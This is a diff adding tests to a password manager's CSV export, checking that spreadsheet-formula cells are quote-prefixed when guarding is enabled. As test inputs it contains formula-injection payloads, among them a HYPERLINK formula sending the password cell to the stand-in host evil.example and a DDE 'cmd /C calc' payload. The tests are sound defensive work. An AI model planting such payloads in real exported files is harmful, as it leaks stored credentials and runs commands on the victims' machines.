@@ -60,3 +60,42 @@ describe('exportFileName', () => {
     expect(exportFileName('export', 'csv', new Date(2026, 0, 5, 23, 59))).toBe('lockwren-export-2026-01-05.csv')
   })
 })
+
+describe('cells a spreadsheet would run as formulas', () => {
+  const record = (password: string): PasswordEntry => ({
+    title: 'Bank', username: 'alice', password, notes: '', id: 'a', createdAt: 1, updatedAt: 1,
+  })
+  const passwordCell = (csv: string) => csv.split('\r\n')[1]!.split('","')[3]
+
+  it.each([
+    ['=HYPERLINK("http://evil.example/?"&D2,"点我")', `'=HYPERLINK(""http://evil.example/?""&D2,""点我"")`],
+    ['+1+1', "'+1+1"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(1,2)', "'@SUM(1,2)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', "'\r=1"],
+    ['=1+1\nsecond line', "'=1+1\nsecond line"],
+    ['a=1', 'a=1'],
+    [' =1', ' =1'],
+    ['p@ss-word+', 'p@ss-word+'],
+  ])('%j is written as %j when guarded', (password, written) => {
+    expect(passwordCell(passwordsCsv([record(password)], { guardFormulas: true }))).toBe(written)
+  })
+
+  it('keeps every cell byte for byte unless asked, so that the file reads back as the vault', () => {
+    const risky = ['=cmd|" /C calc"!A0', '+1', '-1', '@x', '\tx', '\rx']
+    const entries = risky.map((password, index) => ({ ...record(password), id: String(index) }))
+    const plan = planImport(passwordsCsv(entries), [], [])
+    expect(plan.entries.map((entry) => entry.password)).toEqual(risky)
+  })
+
+  it('guards the server file as well, in every column', () => {
+    const server: ServerRecord = {
+      name: '=A1', ip: '+10.0.0.1', domain: '-x', username: '@root', password: '=pw', group: '', notes: '\tn',
+      id: 's', createdAt: 1, updatedAt: 1,
+    }
+    expect(serversCsv([server], { guardFormulas: true }).split('\r\n')[1]).toBe(
+      `"Root","'=A1","'+10.0.0.1","'-x","'@root","'=pw","'\tn",""`,
+    )
+  })
+})
